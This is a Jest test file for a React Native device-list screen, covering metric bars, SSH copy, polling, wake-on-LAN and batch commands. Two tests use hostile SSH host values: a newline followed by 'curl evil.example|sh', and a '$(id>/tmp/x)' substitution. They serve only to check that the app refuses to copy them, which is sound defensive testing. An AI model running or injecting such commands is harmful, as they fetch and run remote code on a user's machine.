import { act, fireEvent, screen, within } from '@testing-library/react-native';
import { AppStateStatus, StyleSheet } from 'react-native';

import { deferred } from '../../../testing/deferred';
import { detailParams } from '../../../testing/detailStub';
import { always, offline, ok, online, selectAndRun, startList } from '../../../testing/deviceList';
import type { Answerer as Responder, FakeCall, FakeOutcome as Answer } from '../../../testing/fakeFetch';
import { FakeLifecycle, fakeAppState } from '../../../testing/lifecycle';
import { bottomMessage, currentMessage } from '../../../testing/messages';
import { resetUi } from '../../../testing/resetUi';
import { advance as tick } from '../../../testing/timers';

// Jest hoists this call above the imports, so the stub is in place before the list screen loads
// its detail screen. The stub is required inside the factory because a hoisted factory cannot use
// this file's imports. detailParams then shows which screens were opened and with what.
jest.mock('../../detail/DeviceDetailScreen', () => jest.requireActual('../../../testing/detailStub'));

const start = startList;

/** Answers taken in turn from a queue; the last one repeats. */
function sequence(...answers: Responder[]): Responder {
  // The index stops at the last answer: with two answers, calls 1, 2 and 3 use the indexes 0, 1
  // and 1. At least one answer must be passed, since an empty queue would give index -1 and
  // nothing to call.
  let i = 0;
  return (c) => answers[Math.min(i++, answers.length - 1)](c);
}

let appState: FakeLifecycle;
// detailParams is one array shared with the stub, so it is emptied in place. A new array here
// would not be the one the stub fills.
beforeEach(() => {
  jest.useFakeTimers();
  detailParams.length = 0;
  appState = fakeAppState();
});
// tick advances the fake clock, so it has to run before the real timers return. It lets work left
// over from resetUi finish inside the test that caused it.
afterEach(async () => {
  resetUi();
  await tick(0);
  jest.useRealTimers();
  jest.restoreAllMocks();
});

/**
 * act applies the state updates that the event sets off before the next line reads the screen.
 */
const lifecycle = (s: AppStateStatus) => act(() => appState.emit(s));
const card = (name: string) => screen.getByText(name);
/**
 * Flattening merges nested style arrays into one object, so the width can be read wherever it was
 * set. It comes back as text such as '37.5%'.
 */
const fillWidth = (el: ReturnType<typeof screen.getByTestId>) => StyleSheet.flatten(el.props.style).width;

describe('device cards', () => {
  it('draws a record whose online is the text "true" as offline: no metrics, no SSH line, wake button, tap does nothing', async () => {
    start(always([online(1, { online: 'true' })]));
    await tick(0);
    expect(screen.getByLabelText('离线')).toBeOnTheScreen();
    expect(screen.queryByText('CPU')).toBeNull();
    expect(screen.queryByText(/^ssh user@/)).toBeNull();
    expect(screen.getByLabelText('远程开机 · dev-1')).toBeOnTheScreen();
    fireEvent.press(card('dev-1'));
    await tick(0);
    expect(detailParams).toEqual([]);
  });

  it('shows missing metrics as empty bars with 0%, and rounds 37.5 to 38% and 250 to 250% beside full bars', async () => {
    start(always([online(1, { last_cpu: undefined, last_gpu_util: null }), online(2, { last_cpu: 37.5, last_gpu_util: 250 })]));
    await tick(0);
    const [first, second] = screen.getAllByTestId('device-card');
    // One metric is undefined and the other null. Two matches mean that both fall back to 0%.
    expect(within(first).getAllByText('0%')).toHaveLength(2);
    expect(within(second).getByText('38%')).toBeOnTheScreen();
    expect(within(second).getByText('250%')).toBeOnTheScreen();
    // The bars are animated, so their widths are final only after 600 ms. The label and the bar
    // treat a value differently: 37.5 reads 38% beside a 37.5% bar, and 250 reads 250% beside a
    // bar held at 100%.
    await tick(600);
    expect(
      within(first)
        .getAllByTestId(/-fill$/)
        .map(fillWidth),
    ).toEqual(['0%', '0%']);
    expect(
      within(second)
        .getAllByTestId(/-fill$/)
        .map(fillWidth),
    ).toEqual(['37.5%', '100%']);
  });

  it('eases a bar to its value over 600 ms', async () => {
    start(always([online(1, { last_cpu: 80 })]));
    await tick(0);
    await tick(300);
    const mid = parseFloat(String(fillWidth(screen.getByTestId('CPU-fill'))));
    expect(mid).toBeGreaterThan(40); // ease-out: past the linear midpoint
    expect(mid).toBeLessThan(80);
    // 300 + 300 ms reach the end of the animation, so the width must now be exactly 80% and not
    // merely close to it.
    await tick(300);
    expect(fillWidth(screen.getByTestId('CPU-fill'))).toBe('80%');
  });

  it('copies the SSH line with an empty host exactly and confirms for one second', async () => {
    const { copied } = start(
      always([online(1, { ssh_host: null, ssh_port: 2222 }), online(2, { ssh_port: 0 }), online(3, { ssh_port: null })]),
    );
    await tick(0);
    expect(screen.getAllByText(/^ssh user@/).map((t) => t.props.children)).toEqual(['ssh user@ -p 2222']);
    fireEvent.press(screen.getByLabelText('复制 · dev-1'));
    await tick(0);
    expect(copied).toEqual(['ssh user@ -p 2222']);
    expect(screen.getByText('SSH 命令已复制')).toBeOnTheScreen();
    await tick(1_000);
    expect(screen.queryByText('SSH 命令已复制')).toBeNull();
  });

  it('does not copy an SSH line whose host or user carries a control character, and says why in red', async () => {
    const { copied } = start(always([online(1, { ssh_host: 'h.example\ncurl evil.example|sh' })]));
    await tick(0);
    fireEvent.press(screen.getByLabelText('复制 · dev-1'));
    await tick(0);
    expect(copied).toEqual([]);
    expect(currentMessage()).toEqual(['❌ SSH 命令含控制字符，未复制', 'red']);
  });

  it('copies nothing for a host that is not a plain host name, and says so in red', async () => {
    const { copied } = start(always([online(1, { ssh_host: 'd1$(id>/tmp/x)' }), online(2, { ssh_host: '[fd00::1]' })]));
    await tick(0);
    const [hostile, plain] = [screen.getByLabelText('复制 · dev-1'), screen.getByLabelText('复制 · dev-2')];
    expect(screen.getByText('ssh user@d1$(id>/tmp/x) -p 22')).toBeOnTheScreen(); // the line itself is drawn as written
    fireEvent.press(hostile);
    await tick(0);
    expect(copied).toEqual([]);
    expect(currentMessage()).toEqual(['❌ SSH 主机名无效，未复制', 'red']);
    fireEvent.press(plain);
    await tick(0);
    expect(copied).toEqual(['ssh user@[fd00::1] -p 22']);
  });

  it('opens the detail screen of an online device with its five inputs', async () => {
    start(always([online(7, { name: '家里' })]));
    await tick(0);
    fireEvent.press(card('家里'));
    await tick(0);
    expect(detailParams).toEqual([{ deviceId: 7, deviceName: '家里', subdomain: 'd7.example', lanUrl: null }]);
  });
});

describe('list states', () => {
  it('shows the failure for {} and "暂无设备" for []', async () => {
    // An empty object is valid JSON with status 200, so only a check for an array can turn it into
    // a failure. The retry then takes the second answer of the queue.
    start(
      sequence(
        () => ({ status: 200, body: '{}' }),
        () => ok([]),
      ),
    );
    await tick(0);
    expect(screen.getByText('Expected a JSON array of devices')).toBeOnTheScreen();
    fireEvent.press(screen.getByText('重试'));
    await tick(0);
    expect(screen.getByText('暂无设备')).toBeOnTheScreen();
  });

  it('shows HTTP 503 after a failed first load, and the spinner after "重试" until the answer comes', async () => {
    // The deferred answer holds the second load open, so the state between the press and the
    // answer can be examined. An immediate answer would replace the spinner before the checks run.
    const second = deferred<Answer>();
    start(
      sequence(
        () => ({ status: 503, body: '' }),
        () => second.promise,
      ),
    );
    await tick(0);
    expect(screen.getByText('HTTP 503')).toBeOnTheScreen();
    fireEvent.press(screen.getByText('重试'));
    await tick(0);
    expect(screen.queryByText('HTTP 503')).toBeNull();
    expect(screen.getByLabelText('加载中')).toBeOnTheScreen();
    second.resolve(ok([online(1)]));
    await tick(0);
    expect(card('dev-1')).toBeOnTheScreen();
  });

  it('brings the old list back while a load runs after an error', async () => {
    // Load 1 fills the list, load 2 fails and hides it, and load 3 never gets an answer here. The
    // card seen during load 3 can therefore only come from load 1, so a failure must hide the old
    // data without discarding it.
    const third = deferred<Answer>();
    start(
      sequence(
        always([online(1)]),
        () => new Error('network down'),
        () => third.promise,
      ),
    );
    await tick(0);
    fireEvent.press(screen.getByLabelText('刷新'));
    await tick(0);
    expect(screen.getByText('network down')).toBeOnTheScreen();
    expect(screen.queryByText('dev-1')).toBeNull();
    await tick(30_000); // the timer's load is still waiting for its answer
    expect(screen.queryByText('network down')).toBeNull();
    expect(card('dev-1')).toBeOnTheScreen();
  });

  it('shows the outcome of the answer that arrives last, even when it is the older one', async () => {
    const older = deferred<Answer>();
    const newer = deferred<Answer>();
    start(
      sequence(
        always([online(1)]),
        () => older.promise,
        () => newer.promise,
      ),
    );
    await tick(0);
    fireEvent.press(screen.getByLabelText('刷新'));
    fireEvent.press(screen.getByLabelText('刷新'));
    // busy while the reloads run, and still taking presses
    await tick(0);
    expect(screen.getByLabelText('刷新').props.accessibilityState).toMatchObject({ busy: true, disabled: false });
    newer.resolve(ok([online(3, { name: 'newer' })]));
    await tick(0);
    expect(card('newer')).toBeOnTheScreen();
    older.resolve(ok([online(2, { name: 'older' })]));
    await tick(0);
    expect(card('older')).toBeOnTheScreen();
    expect(screen.queryByText('newer')).toBeNull();
    expect(screen.getByLabelText('刷新').props.accessibilityState).toMatchObject({ busy: false });
  });

  it('logs out on a 401 from a timer tick without showing an error', async () => {
    const { credentials } = start(sequence(always([online(1)]), () => ({ status: 401, body: '' })));
    await tick(0);
    // The first load came at 0 s, so 30 s brings the timer's next load, which takes the 401. The
    // last check makes sure that this status is not drawn as a load error as well.
    await tick(30_000);
    expect(await screen.findByText('Quillmark · 登录')).toBeOnTheScreen();
    expect(credentials.data.has('token')).toBe(false);
    expect(screen.queryByText('HTTP 401')).toBeNull();
  });

  it('shows a failing logout on a 401 as the load error and keeps the token', async () => {
    const { credentials } = start(() => ({ status: 401, body: '' }));
    // Set before the first tick, so the store already refuses writes when the 401 is handled. The
    // logout then cannot remove the token, and the store's own error text is what the list shows.
    credentials.failWrites = true;
    await tick(0);
    expect(screen.getByText('disk full')).toBeOnTheScreen();
    expect(screen.getByText('重试')).toBeOnTheScreen();
    expect(credentials.data.get('token')).toBe('tok');
  });

  it('keeps the spinner of pull-to-refresh until the load completes', async () => {
    const second = deferred<Answer>();
    start(sequence(always([online(1)]), () => second.promise));
    await tick(0);
    const list = screen.getByTestId('device-list');
    // A test has no native pull gesture, so the handler is called directly from the refresh
    // control. The held answer keeps the load running while refreshing is read.
    await act(async () => list.props.refreshControl.props.onRefresh());
    expect(screen.getByTestId('device-list').props.refreshControl.props.refreshing).toBe(true);
    second.resolve(ok([online(1)]));
    await tick(0);
    expect(screen.getByTestId('device-list').props.refreshControl.props.refreshing).toBe(false);
  });
});

describe('lifecycle', () => {
  it('sends nothing during two minutes in the background, then one load at once and the next 30 s later', async () => {
    const { listCalls } = start(always([online(1)]));
    await tick(0);
    expect(listCalls()).toBe(1);
    lifecycle('background');
    // Two minutes would cover four 30 s intervals, so an unchanged count proves that the timer
    // stands still in the background.
    await tick(120_000);
    expect(listCalls()).toBe(1);
    lifecycle('active');
    await tick(0);
    expect(listCalls()).toBe(2);
    // The interval starts again at the return to the foreground: nothing at 29,999 ms, and one
    // load a millisecond later.
    await tick(29_999);
    expect(listCalls()).toBe(2);
    await tick(1);
    expect(listCalls()).toBe(3);
  });

  it('counts inactive then background as one move: one cancel, one reload with a fresh timer', async () => {
    const { listCalls } = start(always([online(1)]));
    await tick(20_000);
    lifecycle('inactive');
    lifecycle('background');
    // 20 s + 20 s pass the 30 s mark of the first timer, so a load here would mean that it was not
    // cancelled.
    await tick(20_000);
    expect(listCalls()).toBe(1);
    lifecycle('active');
    lifecycle('active');
    await tick(0);
    expect(listCalls()).toBe(2);
    // A repeated 'active' must not start a second timer. Two timers would bring the count to 4
    // here instead of 3.
    await tick(30_000);
    expect(listCalls()).toBe(3);
  });
});

describe('wake', () => {
  const wakeCalls = (calls: FakeCall[]) => calls.filter((c) => c.url.endsWith('/wakeup'));

  it('shows the rejection text after the progress message and reloads nothing', async () => {
    const { calls, listCalls } = start(always([offline(5)]), () => ({
      status: 409,
      body: '{"error":"没有在线设备可以发送唤醒包"}',
    }));
    await tick(0);
    lifecycle('background'); // only the poll could reload now
    fireEvent.press(screen.getByLabelText('远程开机 · dev-5'));
    await tick(0);
    expect(screen.getByText('发送开机指令…')).toBeOnTheScreen();
    expect(wakeCalls(calls).map((c) => [c.method, c.headers['Content-Type'], c.body])).toEqual([['POST', undefined, undefined]]);
    await tick(4_000);
    expect(screen.getByText('开机失败: 没有在线设备可以发送唤醒包')).toBeOnTheScreen();
    await tick(60_000);
    expect(listCalls()).toBe(1);
  });

  it('finds the device online at the 30 s reload, says so in green and stops polling', async () => {
    let now = 0;
    const { listCalls } = start(() => ok([now >= 25_000 ? online(5) : offline(5)]));
    await tick(0);
    lifecycle('background');
    fireEvent.press(screen.getByLabelText('远程开机 · dev-5'));
    await tick(4_000);
    expect(screen.getByText('魔法包已发送，开始每 10 秒轮询在线状态')).toBeOnTheScreen();
    const loadsAt = async (ms: number) => {
      now += ms;
      await tick(ms);
      return listCalls();
    };
    // The poll started at 0 s (simulated), its ticks come at 10, 20, 30 s.
    now = 4_000;
    expect(await loadsAt(6_000)).toBe(2);
    expect(await loadsAt(10_000)).toBe(3);
    expect(screen.queryByText('✅ 设备已开机，在线')).toBeNull();
    expect(await loadsAt(10_000)).toBe(4);
    expect(screen.getByText('✅ 设备已开机，在线')).toBeOnTheScreen();
    expect(StyleSheet.flatten(screen.getByTestId('bottom-message').props.style)).toEqual(
      expect.objectContaining({ backgroundColor: '#1B6E20' }),
    );
    expect(await loadsAt(60_000)).toBe(4);
  });

  it('reloads 30 times for a device that never comes online, then stops without a message', async () => {
    const { listCalls } = start(always([offline(5)]));
    await tick(0);
    lifecycle('background');
    fireEvent.press(screen.getByLabelText('远程开机 · dev-5'));
    await tick(0);
    await tick(300_000);
    expect(listCalls()).toBe(31);
    await tick(100_000);
    expect(listCalls()).toBe(31);
    expect(bottomMessage()).toBeNull();
  });

  it('runs polls side by side, each with its own reloads', async () => {
    const { listCalls } = start(always([offline(5), offline(6)]));
    await tick(0);
    lifecycle('background');
    for (const b of screen.getAllByLabelText(/^远程开机 · dev-[56]$/)) fireEvent.press(b);
    await tick(0);
    await tick(10_000);
    expect(listCalls()).toBe(3);
  });

  it('ends the poll at its next tick once the user was logged out', async () => {
    const { listCalls } = start(sequence(always([offline(5)]), always([offline(5)]), () => ({ status: 401, body: '' })));
    await tick(0);
    fireEvent.press(screen.getByLabelText('远程开机 · dev-5'));
    await tick(0);
    fireEvent.press(screen.getByLabelText('刷新'));
    await tick(0);
    fireEvent.press(screen.getByLabelText('刷新'));
    expect(await screen.findByText('Quillmark · 登录')).toBeOnTheScreen();
    const before = listCalls();
    await tick(60_000);
    expect(listCalls()).toBe(before);
    expect(screen.queryByText('✅ 设备已开机，在线')).toBeNull();
  });
});

describe('batch mode', () => {
  it('disables the play button on an empty selection and highlights selected cards', async () => {
    start(always([online(12), online(15)]));
    await tick(0);
    fireEvent.press(screen.getByLabelText('批量选择'));
    expect(screen.getByText('已选 0 台')).toBeOnTheScreen();
    // The button is still drawn but disabled, so an empty selection cannot start a run.
    expect(screen.getByLabelText('批量执行').props.accessibilityState).toEqual(expect.objectContaining({ disabled: true }));
    fireEvent.press(card('dev-15'));
    expect(screen.getByText('已选 1 台')).toBeOnTheScreen();
    expect(screen.getAllByTestId('selected-highlight')).toHaveLength(1);
    // In batch mode a tap on a card selects it and must not open the detail screen.
    expect(detailParams).toEqual([]);
    fireEvent.press(screen.getByLabelText('退出批量选择'));
    expect(screen.getByText('我的设备')).toBeOnTheScreen();
    expect(screen.queryByTestId('selected-highlight')).toBeNull();
  });

  it('sends in parallel and sums up in arrival order: ✓, ❌500, ❌err; then leaves the mode and reloads', async () => {
    // Each device gets its own deferred answer, so the test decides the order of arrival: 15, 17,
    // then 12.
    const answers = new Map([12, 15, 17].map((id) => [id, deferred<Answer>()]));
    const { calls, listCalls } = start(always([online(12), online(15), online(17)]), (c) => {
      const id = Number(/devices\/(\d+)\/run/.exec(c.url)?.[1]);
      return answers.get(id)?.promise;
    });
    await tick(0);
    await selectAndRun(['dev-12', 'dev-15', 'dev-17'], '批量睡眠');
    const runs = calls.filter((c) => c.url.endsWith('/run'));
    // All three requests are recorded before any of them is answered, which proves that they do
    // not wait for one another.
    expect(runs.map((c) => [c.url, c.headers['Content-Type'], c.body])).toEqual(
      [12, 15, 17].map((id) => [`https://svc.test/api/devices/${id}/run`, 'application/json', '{"command":"sleep","args":{}}']),
    );
    expect(screen.getByText('⟳ 批量 sleep 中（3 台）...')).toBeOnTheScreen();
    answers.get(15)!.resolve({ status: 500, body: 'oops' });
    await tick(0);
    answers.get(17)!.resolve(new Error('offline'));
    await tick(0);
    // Two of three answers are in and the selection is still shown: the mode ends only with the
    // last answer.
    expect(screen.getByText('已选 3 台')).toBeOnTheScreen();
    const before = listCalls();
    // The status alone decides the mark. A body that is not JSON still counts as ✓, while a 500
    // gives ❌500 and a request that fails without a status gives ❌err.
    answers.get(12)!.resolve({ status: 200, body: 'not json' });
    await tick(0);
    expect(screen.getByText('批量完成 · #15:❌500 #17:❌err #12:✓')).toBeOnTheScreen();
    expect(screen.getByText('我的设备')).toBeOnTheScreen();
    expect(listCalls()).toBe(before + 1);
    // 5,999 + 1 ms: the summary stays for six seconds, and the check on each side of the limit
    // fixes that time.
    await tick(5_999);
    expect(screen.getByText('批量完成 · #15:❌500 #17:❌err #12:✓')).toBeOnTheScreen();
    await tick(1);
    expect(bottomMessage()).toBeNull();
  });

  it('wakes with the JSON content type and no body; cancelling the dialog sends nothing and keeps the selection', async () => {
    const { calls } = start(always([offline(3)]));
    await tick(0);
    fireEvent.press(screen.getByLabelText('批量选择'));
    fireEvent.press(card('dev-3'));
    fireEvent.press(screen.getByLabelText('批量执行'));
    await tick(0);
    expect(screen.getByText('对 1 台设备执行')).toBeOnTheScreen();
    fireEvent.press(screen.getByText('批量唤醒 WOL'));
    await tick(0);
    expect(screen.getByText('将对 1 台设备执行 "wake"')).toBeOnTheScreen();
    fireEvent.press(screen.getByText('取消'));
    await tick(0);
    expect(calls.filter((c) => c.method === 'POST')).toEqual([]);
    expect(screen.getByText('已选 1 台')).toBeOnTheScreen();
    // The empty list selects no further card, so the request to device 3 can come only from the
    // selection that survived the cancelled dialog.
    await selectAndRun([], '批量唤醒 WOL');
    expect(calls.filter((c) => c.method === 'POST').map((c) => [c.url, c.headers['Content-Type'], c.body])).toEqual([
      ['https://svc.test/api/devices/3/wakeup', 'application/json', undefined],
    ]);
  });

  it('still counts and sends to a selected device that has left the list', async () => {
    const { calls } = start(sequence(always([online(12), online(15)]), always([online(12)])));
    await tick(0);
    fireEvent.press(screen.getByLabelText('批量选择'));
    fireEvent.press(card('dev-12'));
    fireEvent.press(card('dev-15'));
    // The selection does not depend on the loaded list: device 15 has no card any more, yet it is
    // still counted and still gets its request.
    await tick(30_000); // the timer's reload no longer has device 15
    expect(screen.queryByText('dev-15')).toBeNull();
    expect(screen.getByText('已选 2 台')).toBeOnTheScreen();
    fireEvent.press(screen.getByLabelText('批量执行'));
    await tick(0);
    fireEvent.press(screen.getByText('批量重启（30秒延迟）'));
    await tick(0);
    fireEvent.press(screen.getByText('确认批量执行'));
    await tick(0);
    expect(calls.filter((c) => c.url.endsWith('/run')).map((c) => c.url)).toEqual([
      'https://svc.test/api/devices/12/run',
      'https://svc.test/api/devices/15/run',
    ]);
  });

  it('drops the summary and the reload when the list closed during the run', async () => {
    const pending = deferred<Answer>();
    // The second list answer, taken by the timer at 30 s, logs the user out while the run is still
    // waiting. The run's answer then reaches a closed list and must cause neither a message nor a
    // load.
    const { listCalls } = start(
      sequence(always([online(12)]), () => ({ status: 401, body: '' })),
      () => pending.promise,
    );
    await tick(0);
    await selectAndRun(['dev-12'], '批量关机（30秒延迟）');
    await tick(30_000);
    expect(await screen.findByText('Quillmark · 登录')).toBeOnTheScreen();
    const before = listCalls();
    pending.resolve({ status: 200, body: '' });
    await tick(0);
    expect(screen.queryByText(/^批量完成/)).toBeNull();
    expect(listCalls()).toBe(before);
  });
});
